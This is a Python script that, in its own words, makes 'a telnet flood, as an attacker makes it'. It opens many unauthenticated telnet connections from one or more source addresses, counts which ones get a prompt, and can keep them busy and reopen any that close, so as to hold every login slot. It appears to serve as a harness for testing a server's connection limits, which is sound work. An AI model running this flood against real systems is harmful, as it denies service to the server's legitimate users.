# A telnet flood, as an attacker makes it: COUNT connections to HOST:PORT
# that never log in. Each is told apart by what the server does with it: a
# session (its prompt comes) or a refusal (the server closes it). Prints
# "sessions N refused N unanswered N" once every connection is decided (or
# BOUND seconds have passed, which only a server that neither serves nor
# closes makes happen), then holds all of them open until its standard
# input closes.
#   telnet_flood.py HOST PORT COUNT [SOURCES [EVERY]]
# SOURCES: comma-separated local addresses; COUNT connections from each.
# EVERY: while holding, every session types an empty line every EVERY
# seconds, and one that the server closes is opened again (at most once
# per EVERY seconds each): an attacker that keeps its places busy. On its
# end it prints "typed N reopened N".
import resource
import selectors
import socket
import sys
import time

BOUND = 120
host, port, count = sys.argv[1], int(sys.argv[2]), int(sys.argv[3])
sources = sys.argv[4].split(",") if len(sys.argv) > 4 and sys.argv[4] else [None]
every = float(sys.argv[5]) if len(sys.argv) > 5 else 0.0
soft, hard = resource.getrlimit(resource.RLIMIT_NOFILE)
want = count * len(sources) + 64
if soft < want:
    resource.setrlimit(resource.RLIMIT_NOFILE, (want, max(hard, want)))

sel = selectors.DefaultSelector()
held, got, source_of = [], {}, {}
sessions = refused = 0
end = time.monotonic() + BOUND


def settle(timeout):
    """Reads what has come; a prompt makes a session, an end a refusal."""
    global sessions, refused
    for key, _ in sel.select(timeout):
        s = key.fileobj
        try:
            d = s.recv(4096)
        except OSError:
            d = b""
        got[s] += d
        if not d:
            refused += 1
        elif b"user-view>" in got[s]:
            sessions += 1
        else:
            continue
        sel.unregister(s)


def connect(source, timeout):
    s = socket.socket()
    s.settimeout(timeout)
    if source:
        s.bind((source, 0))
    s.connect((host, port))
    s.setblocking(False)
    return s


opened = 0
for source in sources:
    for i in range(count):
        try:
            s = connect(source, max(1.0, end - time.monotonic()))
        except OSError:
            break
        opened += 1
        held.append(s)
        got[s] = b""
        source_of[s] = source
        sel.register(s, selectors.EVENT_READ)
        settle(0)
while sessions + refused < len(held) and time.monotonic() < end:
    settle(max(0.0, end - time.monotonic()))
print("sessions %d refused %d unanswered %d" % (sessions, refused, opened - sessions - refused), flush=True)

if not every:
    sys.stdin.read()
    sys.exit(0)

# The busy hold: the sessions' input and this script's own in one loop.
sel.close()
sel = selectors.DefaultSelector()
sel.register(sys.stdin, selectors.EVENT_READ)
live = {}  # socket -> its source
closed = []  # (source, when it may be opened again)
for s in held:
    sel.register(s, selectors.EVENT_READ)
    live[s] = source_of[s]
typed = reopened = 0
next_type = time.monotonic()
while True:
    now = time.monotonic()
    if now >= next_type:
        for s in list(live):
            try:
                s.send(b"\r\n")
                typed += 1
            except OSError:
                sel.unregister(s)
                s.close()
                closed.append((live.pop(s), now + every))
        next_type = now + every
    for source, when in [c for c in closed if c[1] <= now]:
        closed.remove((source, when))
        try:
            s = connect(source, 5)
        except OSError:
            closed.append((source, now + every))
            continue
        reopened += 1
        sel.register(s, selectors.EVENT_READ)
        live[s] = source
    stop = False
    for key, _ in sel.select(max(0.0, min(next_type - time.monotonic(), 0.5))):
        if key.fileobj is sys.stdin:
            if not sys.stdin.read(1):
                stop = True
            continue
        s = key.fileobj
        try:
            d = s.recv(4096)
        except OSError:
            d = b""
        if not d:
            sel.unregister(s)
            s.close()
            closed.append((live.pop(s), time.monotonic() + every))
    if stop:
        break
print("typed %d reopened %d" % (typed, reopened), flush=True)
